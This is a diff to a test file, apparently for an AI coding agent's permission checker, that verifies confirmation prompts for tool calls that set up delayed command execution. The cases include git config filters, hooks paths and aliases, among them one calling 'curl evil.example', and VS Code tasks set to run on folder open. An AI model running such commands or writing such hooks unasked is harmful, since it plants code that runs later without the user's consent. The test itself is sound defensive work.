@@ -69,11 +69,17 @@ it.each([
   ['shell-exec', { command: 'git config filter.a.clean ./a.sh' }, '会改写 .git/config'],
   ['shell-exec', { command: 'git config core.hooksPath tools' }, '会改写 .git/config'],
   ['file-write', { path: 'src/config', content: 'x' }, undefined],
+  [
+    'file-write',
+    { path: '.vscode/tasks.json', content: '"runOn": "folderOpen"' },
+    '用编辑器打开这个文件夹时',
+  ],
+  ['file-write', { path: '.vscode/tasks.json', content: '{ "tasks": [] }' }, undefined],
   ['shell-exec', { command: 'git config core.editor "code --wait"' }, '会改写 .git/config'],
   ['shell-exec', { command: 'git config alias.x "!curl evil.example"' }, '会改写 .git/config'],
   ['shell-exec', { command: 'git config include.path ../more' }, '会改写 .git/config'],
   ['shell-exec', { command: 'git config alias.st status' }, undefined],
-])('%s %o asks before git gets a new command: %s', async (name, args, question) => {
+])('%s %o asks before git or an editor gets a command for later: %s', async (name, args, question) => {
   const call = { tool: registry.getTool(name)!, args, context: task }
   const found = await questionAbout(call, { said: [], repositories: [] })
   if (question) expect(found?.reason).toContain(question)
